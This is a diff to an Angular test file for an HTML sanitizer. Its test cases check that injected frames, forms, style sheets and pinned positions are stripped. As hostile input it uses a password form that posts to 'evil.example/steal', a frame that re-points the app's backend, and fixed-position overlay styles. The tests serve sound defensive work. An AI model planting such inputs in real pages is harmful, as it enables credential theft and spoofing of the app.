@@ -2,14 +2,16 @@ import { Component } from '@angular/core';
 import { TestBed } from '@angular/core/testing';
 import { setUpCore } from '../../../../testing/core-testing';
 import { PavComponentsModule } from '../components.module';
-import { isAllowedFrameSource, sanitizeHtml } from './sanitize-html';
+import { FRAME_SANDBOX, frameOrigin, isAllowedFrameSource, sanitizeHtml, withoutPinnedPosition } from './sanitize-html';
 
 const HOSTS = ['www.youtube-nocookie.com', 'player.vimeo.com', 'app.test'];
+/** The origin the app runs on in these cases (also listed, as a demo build once did). */
+const OWN = 'http://localhost:8100';
 
 /** The cleaned HTML as a tree, so assertions read elements and attributes. */
-function clean(html: string): HTMLElement {
+function clean(html: string, hosts: readonly string[] = HOSTS): HTMLElement {
   const box = document.createElement('div');
-  box.innerHTML = sanitizeHtml(html, HOSTS);
+  box.innerHTML = sanitizeHtml(html, hosts, OWN);
   return box;
 }
 
@@ -81,7 +83,8 @@ describe('sanitizeHtml', () => {
       'https://APP.test/pdf-viewer?file=x.pdf',
     ])('keeps a frame from %s with its player attributes', (src) => {
       const frame = clean(`<iframe src="${src}" width="560" allow="fullscreen" allowfullscreen frameborder="0"></iframe>`).querySelector('iframe')!;
-      expect(frame.getAttribute('src')).toBe(src);
+      // A scheme-relative address is loaded over https, the scheme it was checked against.
+      expect(frame.getAttribute('src')).toBe(src.startsWith('//') ? `https:${src}` : src);
       expect(frame.getAttribute('width')).toBe('560');
       expect(frame.hasAttribute('allowfullscreen')).toBe(true);
     });
@@ -91,13 +94,105 @@ describe('sanitizeHtml', () => {
     });
   });
 
+  describe('keeps content from acting as the app', () => {
+    it.each([
+      {
+        name: 'a frame of the app itself, which could set it up for another backend',
+        html: '<p>x</p><iframe src="http://localhost:8100/initialize?baseURL=http://localhost:8100/api/"></iframe>',
+        hosts: [...HOSTS, 'localhost', 'http://localhost:8100'],
+      },
+      { name: 'a frame on a listed host but over http', html: '<p>x</p><iframe src="http://player.vimeo.com/video/1"></iframe>', hosts: HOSTS },
+      { name: 'a frame on a listed host but another port', html: '<p>x</p><iframe src="https://player.vimeo.com:8443/video/1"></iframe>', hosts: HOSTS },
+      { name: 'a frame on an http origin listed with another port', html: '<p>x</p><iframe src="http://media.test:81/v"></iframe>', hosts: ['http://media.test:8080'] },
+    ])('drops $name', ({ html, hosts }) => {
+      const tree = clean(html, hosts);
+      expect(tree.querySelector('iframe')).toBeNull();
+      expect(tree.querySelector('p')).not.toBeNull();
+    });
+
+    it.each([
+      { html: '<a href="https://mairie.test/a">x</a>', target: '_blank', rel: 'noopener noreferrer' },
+      { html: '<a href="HTTPS://MAIRIE.TEST/a" target="_self" rel="opener">x</a>', target: '_blank', rel: 'noopener noreferrer' },
+      { html: '<a href="//mairie.test/a">x</a>', target: '_blank', rel: 'noopener noreferrer' },
+      { html: '<map name="m"><area href="https://mairie.test/a" alt="a"></map>', target: '_blank', rel: 'noopener noreferrer' },
+      { html: '<svg><a xlink:href="https://mairie.test/a"><text>x</text></a></svg>', target: '_blank', rel: 'noopener noreferrer' },
+      // Links to the app's own pages keep their referrer, by which the provisioning page refuses them.
+      { html: '<a href="/initialize?baseURL=x" rel="noreferrer">x</a>', target: null, rel: null },
+      { html: '<a href="http://localhost:8100/initialize" target="_blank" rel="noreferrer">x</a>', target: '_blank', rel: null },
+      { html: '<a href="pavlink://abc">x</a>', target: null, rel: null },
+      { html: '<a href="mailto:mairie@mairie.test">x</a>', target: null, rel: null },
+    ])('marks $html to open in a tab of its own', ({ html, target, rel }) => {
+      const link = clean(html).querySelector('a, area')!;
+      expect(link.getAttribute('target')).toBe(target);
+      expect(link.getAttribute('rel')).toBe(rel);
+    });
+
+    it('sandboxes every frame it keeps, whatever sandbox the content asked for', () => {
+      const frames = clean(
+        '<iframe src="https://player.vimeo.com/video/1"></iframe>' +
+          '<iframe src="https://www.youtube-nocookie.com/embed/a" sandbox="allow-top-navigation allow-scripts"></iframe>' +
+          '<iframe src="http://media.test:8080/v"></iframe>',
+        [...HOSTS, 'http://media.test:8080'],
+      ).querySelectorAll('iframe');
+      expect([...frames].map((f) => f.getAttribute('sandbox'))).toEqual([FRAME_SANDBOX, FRAME_SANDBOX, FRAME_SANDBOX]);
+      expect(FRAME_SANDBOX).not.toContain('allow-top-navigation');
+    });
+
+    it.each([
+      { name: 'a form asking for a password', html: '<p>Connexion</p><form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Envoyer</button></form>', gone: ['form', 'input', 'button'] },
+      { name: 'a text area and a list box', html: '<p>Avis</p><textarea>x</textarea><select><option>a</option></select>', gone: ['textarea', 'select'] },
+      { name: 'a style sheet', html: '<p>Bonjour</p><style>ion-header { display: none }</style>', gone: ['style'] },
+    ])('drops $name', ({ html, gone }) => {
+      const tree = clean(html);
+      for (const tag of gone) expect(tree.querySelector(tag)).toBeNull();
+      expect(tree.querySelector('p')).not.toBeNull();
+      expect(tree.textContent).not.toContain('display: none');
+    });
+
+    it.each([
+      { style: 'position: fixed; top: 0; color: red', kept: 'color' },
+      { style: 'POSITION:Fixed;color:red', kept: 'color' },
+      { style: 'color: red; position: sticky', kept: 'color' },
+      { style: 'position: -webkit-sticky; color: red', kept: 'color' },
+      { style: 'position: fixed !important; z-index: 99999', kept: 'z-index' },
+    ])('drops the pinned position of "$style" and keeps the rest', ({ style, kept }) => {
+      const p = clean(`<p style="${style}">Titre</p>`).querySelector('p')!;
+      const left = p.getAttribute('style') ?? '';
+      expect(left.toLowerCase()).not.toMatch(/position\s*:\s*(-webkit-)?(fixed|sticky)/);
+      expect(left).toContain(kept);
+    });
+
+    it.each(['position: relative; top: 2px', 'background-position: center', 'position: absolute', 'color: red; text-align: center'])(
+      'leaves the style "%s" as written',
+      (style) => {
+        expect(withoutPinnedPosition(style)).toBe(style);
+      },
+    );
+  });
+
+  it.each([
+    { entry: 'player.vimeo.com', origin: 'https://player.vimeo.com' },
+    { entry: 'https://Player.Vimeo.com/', origin: 'https://player.vimeo.com' },
+    { entry: 'http://media.test:8080', origin: 'http://media.test:8080' },
+    { entry: 'https://media.test:443', origin: 'https://media.test' },
+    { entry: 'ftp://media.test', origin: '' },
+    { entry: '', origin: '' },
+  ])('the frame list entry "$entry" names $origin', ({ entry, origin }) => {
+    expect(frameOrigin(entry)).toBe(origin);
+  });
+
   it.each([
     { src: 'https://player.vimeo.com/x', hosts: ['player.vimeo.com'], allowed: true },
     { src: 'ftp://player.vimeo.com/x', hosts: ['player.vimeo.com'], allowed: false },
     { src: 'https://vimeo.com/x', hosts: ['player.vimeo.com'], allowed: false },
     { src: 'https://player.vimeo.com/x', hosts: [], allowed: false },
+    { src: 'HTTPS://PLAYER.VIMEO.COM/x', hosts: ['player.vimeo.com'], allowed: true },
+    { src: '//player.vimeo.com/x', hosts: ['player.vimeo.com'], allowed: true },
+    { src: '/initialize?baseURL=x', hosts: ['player.vimeo.com', 'localhost'], allowed: false },
+    { src: 'http://localhost:8100/', hosts: ['http://localhost:8100'], allowed: false },
+    { src: 'http://localhost:8101/', hosts: ['http://localhost:8101'], allowed: true },
   ])('frame $src with hosts $hosts: $allowed', ({ src, hosts, allowed }) => {
-    expect(isAllowedFrameSource(src, hosts)).toBe(allowed);
+    expect(isAllowedFrameSource(src, hosts, OWN)).toBe(allowed);
   });
 });
 
